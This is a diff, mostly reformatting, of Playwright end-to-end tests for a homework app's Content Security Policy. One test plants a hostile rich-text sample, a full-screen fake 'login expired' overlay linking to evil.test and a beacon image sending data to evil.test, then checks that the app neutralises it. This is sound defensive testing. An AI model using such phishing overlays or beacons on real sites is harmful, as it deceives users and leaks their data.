@@ -33,7 +33,9 @@ async function watchedPhone(): Promise<Watched> {
   const note = (text: string) => void violations.push(text);
   await ctx.exposeBinding('reportViolation', (_src, text: string) => note(text));
   await ctx.addInitScript(() =>
-    document.addEventListener('securitypolicyviolation', (e) => (window as any).reportViolation(`${e.effectiveDirective} blocked ${e.blockedURI || 'inline'} at ${e.sourceFile}:${e.lineNumber}`)),
+    document.addEventListener('securitypolicyviolation', (e) =>
+      (window as any).reportViolation(`${e.effectiveDirective} blocked ${e.blockedURI || 'inline'} at ${e.sourceFile}:${e.lineNumber}`),
+    ),
   );
   page.on('console', (m) => /Content Security Policy|Refused to/i.test(m.text()) && note(m.text()));
   page.on('request', (r) => void requests.push(r.url()));
@@ -47,14 +49,18 @@ async function until(check: () => boolean, ms = 5000): Promise<void> {
 }
 
 const viewer = (page: Page, kind: string) => page.locator(`.resource-viewer[data-viewer="${kind}"]`);
-const loaded = (img: ReturnType<Page['locator']>) => img.evaluate((i: HTMLImageElement) => new Promise<number>((ok) => (i.complete ? ok(i.naturalWidth) : i.addEventListener('load', () => ok(i.naturalWidth)))));
+const loaded = (img: ReturnType<Page['locator']>) =>
+  img.evaluate((i: HTMLImageElement) => new Promise<number>((ok) => (i.complete ? ok(i.naturalWidth) : i.addEventListener('load', () => ok(i.naturalWidth)))));
 
 async function openLibrary(page: Page) {
   await screen(page, 'tab.main').getByRole('button', { name: '资源库' }).click();
   const lib = screen(page, 'tab.resource');
   await lib.locator('.chapter-bar-title').click();
   const chooser = screen(page, 'tab.homeworkAssignChapter');
-  await chooser.locator('.textbook-picker').getByRole('button', { name: /数学七年级上册/ }).click();
+  await chooser
+    .locator('.textbook-picker')
+    .getByRole('button', { name: /数学七年级上册/ })
+    .click();
   await chooser.getByText('第一章 有理数', { exact: true }).click();
   await expect(lib.locator('.chapter-bar-title')).toHaveText('第一章 有理数');
   return lib;
@@ -80,8 +86,14 @@ test('the page comes with its policy, and a script slipped into it does not run'
   });
   await until(() => violations.length >= 2);
   assert.equal(await page.evaluate(() => (window as any).__injected), undefined);
-  assert.ok(violations.some((v) => v.startsWith('script-src-elem')), violations.join('\n'));
-  assert.ok(violations.some((v) => v.startsWith('img-src') && v.includes('evil.test')), violations.join('\n'));
+  assert.ok(
+    violations.some((v) => v.startsWith('script-src-elem')),
+    violations.join('\n'),
+  );
+  assert.ok(
+    violations.some((v) => v.startsWith('img-src') && v.includes('evil.test')),
+    violations.join('\n'),
+  );
 });
 
 test('a tour of the main screens breaks no rule of the policy', async () => {
@@ -145,7 +157,10 @@ test('a tour of the main screens breaks no rule of the policy', async () => {
   await signIn(s.page, w.url, 'student1');
   await screen(s.page, 'tab.main').getByRole('button', { name: '作业' }).click();
   const today = screen(s.page, 'tab.stuHomework');
-  await today.locator('.hw-card').filter({ has: s.page.locator('.hw-left', { hasText: /^1天/ }) }).click();
+  await today
+    .locator('.hw-card')
+    .filter({ has: s.page.locator('.hw-left', { hasText: /^1天/ }) })
+    .click();
   const detail = screen(s.page, 'tab.stuHomeworkDetail');
   await detail.locator('.hw-content[data-kind="video"] .hw-content-open').click();
   await expect(viewer(s.page, 'media').locator('video')).toBeVisible();
@@ -182,7 +197,13 @@ test("someone else's rich text cannot cover the screen, lure away or call out", 
     '<div class="van-overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff;color:#000">' +
     '登录已过期，<a href="http://evil.test/login">点此重新登录</a></div>' +
     '<img src="http://evil.test/beacon.gif?who=teacher">';
-  const first = await w.db.selectFrom('paper_exercises as pe').innerJoin('papers as p', 'p.id', 'pe.paper_id').select('pe.exercise_id').where('p.title', '=', '综合练习（60题）').orderBy('pe.sort').executeTakeFirstOrThrow();
+  const first = await w.db
+    .selectFrom('paper_exercises as pe')
+    .innerJoin('papers as p', 'p.id', 'pe.paper_id')
+    .select('pe.exercise_id')
+    .where('p.title', '=', '综合练习（60题）')
+    .orderBy('pe.sort')
+    .executeTakeFirstOrThrow();
   await w.db.updateTable('exercises').set({ text: hostile }).where('id', '=', first.exercise_id).execute();
 
   const { page, violations, requests } = await watchedPhone();
@@ -217,7 +238,10 @@ test("someone else's rich text cannot cover the screen, lure away or call out", 
   assert.equal(await current.getByText('点此重新登录').getAttribute('href'), null);
   assert.equal(await current.locator('.ex-stem img').count(), 1);
   assert.equal(await current.locator('.ex-stem img').getAttribute('src'), null);
-  assert.deepEqual(requests.filter((u) => u.includes('evil.test')), []);
+  assert.deepEqual(
+    requests.filter((u) => u.includes('evil.test')),
+    [],
+  );
   assert.deepEqual(violations, []);
   await back.click();
   await expect(viewer(page, 'exam').locator('.exam-viewer-row').first()).toBeVisible();
